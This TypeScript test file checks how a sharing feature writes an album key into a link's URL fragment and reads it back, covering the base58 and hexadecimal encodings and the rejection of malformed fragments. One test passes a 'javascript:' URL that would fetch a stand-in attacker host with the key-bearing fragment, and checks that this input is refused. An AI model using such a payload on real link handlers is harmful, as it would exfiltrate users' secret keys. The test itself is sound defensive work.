/*
 * Checks that an album key put into a link's fragment comes back unchanged, and that text which is
 * no key is refused. Whole links are written and then read back, while hand-made fragments go to
 * the reader alone. Fragment length ties the cases together: below 50 characters the text is read
 * as base58, from 50 on as hexadecimal.
 */
import { describe, expect, it } from "vitest";
import { fromB64, generateKey, toHex } from "../core/crypto/libsodium.ts";
import { unfollowableURLErrorName } from "../core/followable-url.ts";
import {
  appendCollectionKeyToShareURL,
  extractCollectionKeyFromShareURL,
} from "./public-link-key.ts";

const fragmentOf = (url: string) => new URL(url).hash.slice(1);

describe("the key in a link's fragment", () => {
  it("reads back every key it writes, in fewer than 50 characters that a URL keeps as they are", async () => {
    // Keys with leading zero bytes are the ones a careless base58 drops.
    const zeros = btoa(String.fromCharCode(0, 0, ...new Array<number>(30).fill(7)));
    for (const key of [zeros, ...(await Promise.all(Array.from({ length: 20 }, generateKey)))]) {
      const url = await appendCollectionKeyToShareURL("https://l.example/a?t=tok#old", key);
      const fragment = fragmentOf(url);
      // The reader picks the encoding by length alone, so a written key of 50 characters or more
      // would be taken for hexadecimal.
      expect(fragment.length).toBeLessThan(50);
      expect(encodeURIComponent(fragment)).toBe(fragment);
      expect(url.startsWith("https://l.example/a?t=tok#")).toBe(true);
      expect(await extractCollectionKeyFromShareURL(new URL(url))).toBe(key);
    }
  });

  it("keeps a fixed text for a fixed key, so that links read alike everywhere", async () => {
    // The key is the bytes 0 to 31; its leading zero byte is the 1 that opens the expected text.
    const key = btoa(String.fromCharCode(...Array.from({ length: 32 }, (_, i) => i)));
    const url = await appendCollectionKeyToShareURL("https://l.example/", key);
    expect(fragmentOf(url)).toBe("1thX6LZfHDZZKUs92febYZhYRcXddmzfzF2NvTkPNE");
  });

  it("puts the key in no link that the service answers with another scheme than https", async () => {
    const key = await generateKey();
    await expect(
      appendCollectionKeyToShareURL("javascript:fetch('//evil.example/'+location.hash)", key),
    ).rejects.toMatchObject({ name: unfollowableURLErrorName });
  });

  it("reads a fragment of 64 hexadecimal digits as the key", async () => {
    const key = await generateKey();
    const hex = await toHex(key);
    expect(hex).toHaveLength(64);
    expect(await extractCollectionKeyFromShareURL(new URL(`https://l.example/#${hex}`))).toBe(key);
    expect((await fromB64(key)).length).toBe(32);
  });

  // The digit 2 is valid in both encodings, so only the length decides: 49 characters go to
  // base58, 50 to hexadecimal.
  it.each([
    ["49 characters, read with the codec", "2".repeat(49), "codec"],
    ["50 characters, read as hex", "2".repeat(50), "hex"],
  ])("takes %s", async (_, fragment, reading) => {
    const key = await extractCollectionKeyFromShareURL(new URL(`https://l.example/#${fragment}`));
    const bytes = await fromB64(key);
    // 50 hex digits are 25 bytes; 49 base58 digits are about 36.
    expect(bytes.length).toBe(reading === "hex" ? 25 : 36);
  });

  // The first and last fragments are short, 14 and 44 characters, and fail as base58, whose
  // alphabet lacks 0, O, I, l and =. The middle two have 64 and 51 characters and fail as
  // hexadecimal.
  it.each([
    ["a character outside the codec's alphabet", "0OIl" + "1".repeat(10)],
    ["text that is not hexadecimal", "g".repeat(64)],
    ["an odd number of hexadecimal digits", "a".repeat(51)],
    ["base64 of a key", "AAECAwQFBgcICQoLDA0ODxAREhMUFRYXGBkaGxwdHh8="],
  ])("fails on %s", async (_, fragment) => {
    await expect(
      extractCollectionKeyFromShareURL(new URL(`https://l.example/#${fragment}`)),
    ).rejects.toThrow();
  });
});
